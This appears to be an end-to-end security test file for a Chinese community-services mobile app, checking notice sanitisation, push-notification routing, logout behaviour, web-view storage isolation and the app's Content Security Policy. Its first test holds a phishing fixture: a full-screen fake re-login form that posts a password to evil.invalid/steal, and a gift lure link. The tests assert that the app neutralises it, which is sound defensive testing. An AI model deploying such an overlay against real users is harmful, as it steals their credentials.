import { afterAll, beforeAll, expect, test } from 'vitest'
import type { Page } from 'playwright-core'
import { startApp, shot, type App } from './harness'
import { loginViaForm, openRoute, seedLogin, still } from './flows'

let app: App
beforeAll(async () => {
  app = await startApp()
})
afterAll(() => app?.close())

const frame = (page: Page, route: string) => page.locator(`.page-frame[data-route="${route}"]`)
const routes = (page: Page) =>
  page.locator('.page-frame').evaluateAll((fs) => fs.map((f) => f.getAttribute('data-route')))
const banners = (page: Page) => page.locator('[data-test="push-banner"]')

/** Hands a message to the browser's push service as the push channel would. */
function receive(page: Page, title: string, content: string, url: string) {
  return page.evaluate(
    (m) =>
      (window as unknown as { __pushService: { emit(e: unknown): void } }).__pushService.emit({
        type: 'receive',
        data: { title: m.title, content: m.content, payload: { url: m.url } },
      }),
    { title, content, url },
  )
}

test('a hostile notice stays static: no form drawn, nothing over the app, its link navigates nowhere', async () => {
  const { page, context } = await app.phone()
  await seedLogin(page, app, '13800000001')
  const content =
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><form action="http://evil.invalid/steal">' +
    '<p>登录已过期，请重新输入密码</p><input type="password" name="pw"><button>确定</button></form></div>' +
    '<p><a href="https://evil.invalid/" target="_top">点此领取礼品</a></p>'
  await page.route('**/api/notice/getNoticeDetail', (r) =>
    r.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({
        code: 200,
        msg: '',
        data: { id: 1, title: '停水通知', content, created_at: '2026-06-01' },
      }),
    }),
  )
  await openRoute(page, app, '/pagesA/notice/detail?id=1')
  const notice = frame(page, 'pagesA/notice/detail')
  const body = notice.locator('.notice-page__content')
  await body.getByText('点此领取礼品').waitFor()
  expect(await page.locator('form, input[type="password"], .notice-page__content button').count()).toBe(0)
  // The would-be overlay sits inside the notice's column, below the bar.
  const title = await notice.locator('.notice-page__title').boundingBox()
  const hostile = await body.getByText('登录已过期').boundingBox()
  expect(hostile!.y).toBeGreaterThan(title!.y)
  await still(page)
  await shot(page, 'security-hostile-notice')
  const before = page.url()
  await body.getByText('点此领取礼品').click()
  await page.waitForTimeout(500)
  expect(page.url()).toBe(before)
  expect(await routes(page)).toEqual(['pagesA/notice/detail'])
  await context.close()
})

test('with the current version an outside address never traps the user on the upgrade page', async () => {
  await app.control('settings', { latestVersion: 'equal' })
  // The address bar at start.
  const { page, context } = await app.phone()
  await seedLogin(page, app, '13800000001')
  await page.goto(`${app.url}#/pages/upgrade/upgrade`)
  await frame(page, 'pages/firstPage/firstPage').waitFor()
  expect(await routes(page)).toEqual(['pages/firstPage/firstPage'])
  await context.close()

  // A tapped push notification.
  const phone = await app.phone()
  await loginViaForm(phone.page, app, '13800000001')
  await receive(phone.page, '版本更新', '请升级', '/pages/upgrade/upgrade')
  await banners(phone.page).first().click()
  await phone.page.waitForTimeout(1500)
  expect(await routes(phone.page)).toEqual(['pages/firstPage/firstPage'])
  await phone.context.close()
})

test('two Android foreground messages show two notifications, each opening its own page when tapped', async () => {
  const { page, context } = await app.phone('android')
  await loginViaForm(page, app, '13800000001')
  await still(page)
  await receive(page, '消息', '第一条：请查看消息中心', '/pagesA/msg/msg')
  await receive(page, '公告', '第二条：新的公示公告', '/pagesA/notice/notice')
  await expect.poll(() => banners(page).count()).toBe(2)
  expect(await banners(page).allInnerTexts()).toEqual([
    expect.stringContaining('第二条'),
    expect.stringContaining('第一条'),
  ])
  // Each banner stays 4 s: the picture waits only for them to have slid in.
  await page.waitForFunction(() => !document.querySelector('.banner-enter-active'))
  await shot(page, 'security-two-notifications')
  await banners(page).filter({ hasText: '第一条' }).click()
  await banners(page).filter({ hasText: '第二条' }).click()
  await frame(page, 'pagesA/notice/notice').waitFor()
  expect(await routes(page)).toEqual(['pages/firstPage/firstPage', 'pagesA/msg/msg', 'pagesA/notice/notice'])
  expect(await banners(page).count()).toBe(0)
  await context.close()
})

test('after logout a push message shows nothing and a tap opens nothing above the login page', async () => {
  const { page, context } = await app.phone()
  await loginViaForm(page, app, '13800000004')
  await page.locator('[data-test="tab-bar"] .tab-bar__item', { hasText: '个人中心' }).click()
  await page.locator('.my__btn', { hasText: '退出登录' }).click()
  await page.locator('.van-dialog .van-dialog__confirm').click()
  await frame(page, 'pages/login/login').waitFor()

  await receive(page, '新工单', '您有新的报修工单', '/pagesB/repairs/repairs')
  await page.evaluate(() =>
    (window as unknown as { __pushService: { emit(e: unknown): void } }).__pushService.emit({
      type: 'click',
      data: { payload: { url: '/pagesB/repairs/repairs' } },
    }),
  )
  await page.waitForTimeout(1500)
  expect(await banners(page).count()).toBe(0)
  expect(await routes(page)).toEqual(['pages/login/login'])
  await context.close()
})

test("a page of the app's own origin in the web view cannot read the app's storage and gets no referrer", async () => {
  const { page, context } = await app.phone()
  await openRoute(page, app, '/pages/login/login')
  await page.evaluate(() => localStorage.setItem('kv:token_tavrel_wy', JSON.stringify('secret-token')))
  await expect
    .poll(() => page.evaluate(() => localStorage.getItem('kv:agreement')))
    .toContain('agreement.html')
  await page.locator('.login__link', { hasText: '《用户协议》' }).click()
  const web = frame(page, 'pagesA/agreement/agreement').locator('iframe')
  await web.waitFor()
  const doc = await web.contentFrame()
  await doc.locator('h1').waitFor()
  const seen = await doc.locator('h1').evaluate(() => {
    let storage: string
    try {
      storage = String(window.localStorage.getItem('kv:token_tavrel_wy'))
    } catch {
      storage = 'refused'
    }
    return { storage, referrer: document.referrer }
  })
  expect(seen).toEqual({ storage: 'refused', referrer: '' })
  await context.close()
})

test('the built app carries its policy', async () => {
  const { page, context } = await app.phone()
  await page.goto(app.url)
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
  for (const d of [
    "script-src 'self' 'wasm-unsafe-eval'",
    "object-src 'none'",
    "base-uri 'self'",
    "form-action 'self'",
  ])
    expect(policy).toContain(d)
  await context.close()
})
